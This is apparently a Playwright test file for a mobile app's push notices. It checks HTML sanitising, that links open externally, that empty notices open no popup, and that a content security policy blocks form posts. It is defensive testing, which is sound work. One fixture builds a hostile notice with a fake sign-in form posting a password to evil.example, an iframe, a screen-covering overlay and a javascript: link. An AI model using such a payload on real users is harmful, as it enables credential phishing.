import { expect, test } from './stand-in';
import { deviceToken, expectAccessible, loggedRequests, openApp, resetStandIn, sendPush } from './helpers';

// A notice as any push channel could carry it, not only the staff console's (which cleans what it sends).
const HOSTILE_NOTICE =
  '<p>Closed on <b>Friday</b>.</p>' +
  '<form action="https://evil.example/steal"><input name="pw" aria-label="Password"><button>Sign in</button></form>' +
  '<iframe title="frame" src="https://evil.example/"></iframe>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Tap anywhere</div>' +
  '<p><a href="https://pellarin.example/news">News</a> <a href="javascript:document.title=1">Script</a></p>';

test.describe('a notice pushed to the phone', () => {
  test('shows only safe markup; its links open outside the app and nothing covers its button', async ({
    page,
    request,
  }) => {
    await resetStandIn(request);
    await openApp(page);
    const home = page.url();
    await sendPush(request, { token: await deviceToken(request) }, { type: 'NOTI', msg: HOSTILE_NOTICE });

    const dialog = page.getByRole('dialog', { name: 'Veltora' });
    await expect(dialog.locator('b')).toHaveText('Friday');
    await expect(dialog.locator('form, input, iframe, button:has-text("Sign in")')).toHaveCount(0);
    await expect(dialog.getByText('Tap anywhere')).not.toHaveAttribute('style');
    await expect(dialog.getByText('Script')).not.toHaveAttribute('href');
    await expectAccessible(page);

    // A page of its own asks for the address (no network here, so it is only asked for).
    const opened = page.waitForEvent('popup');
    const asked = page.context().waitForEvent('request', (r) => r.url() === 'https://pellarin.example/news');
    await dialog.getByRole('link', { name: 'News' }).click();
    await Promise.all([asked, opened]);
    expect(page.url()).toBe(home);

    // The button takes the tap itself; the click would fail if anything lay over it.
    await dialog.getByRole('button', { name: 'OK' }).click();
    await expect(dialog).toBeHidden();
    await expect(page.locator('.titlebar-title')).toHaveText('Veltora');
  });

  test('a notice with nothing left to read once cleaned opens no popup', async ({ page, request }) => {
    await resetStandIn(request);
    await openApp(page);
    const token = await deviceToken(request);
    await sendPush(request, { token }, { type: 'NOTI', msg: '<script>document.title="x"</script><p>&nbsp;</p>' });
    await sendPush(request, { token }, { type: 'NOTI', msg: 'Open as usual on Monday.' });

    // Popups take their turns in order: had the first one opened, it would be the one shown now.
    const dialog = page.getByRole('dialog', { name: 'Veltora' });
    await expect(dialog).toHaveText(/Open as usual on Monday\./);
    await dialog.getByRole('button', { name: 'OK' }).click();
    await expect(dialog).toBeHidden();
    await expect(page.locator('.titlebar-title')).toHaveText('Veltora');
  });

  test('the app posts no form anywhere, whatever a script on the page tries', async ({ page, request }) => {
    await resetStandIn(request);
    await openApp(page);
    const refused = await page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), {
            once: true,
          });
          const form = document.createElement('form');
          form.method = 'post';
          form.action = '/Api/Login';
          document.body.append(form);
          form.submit();
        }),
    );
    expect(refused).toBe('form-action');
    expect(await loggedRequests(request, '/Api/Login')).toEqual([]);
  });
});
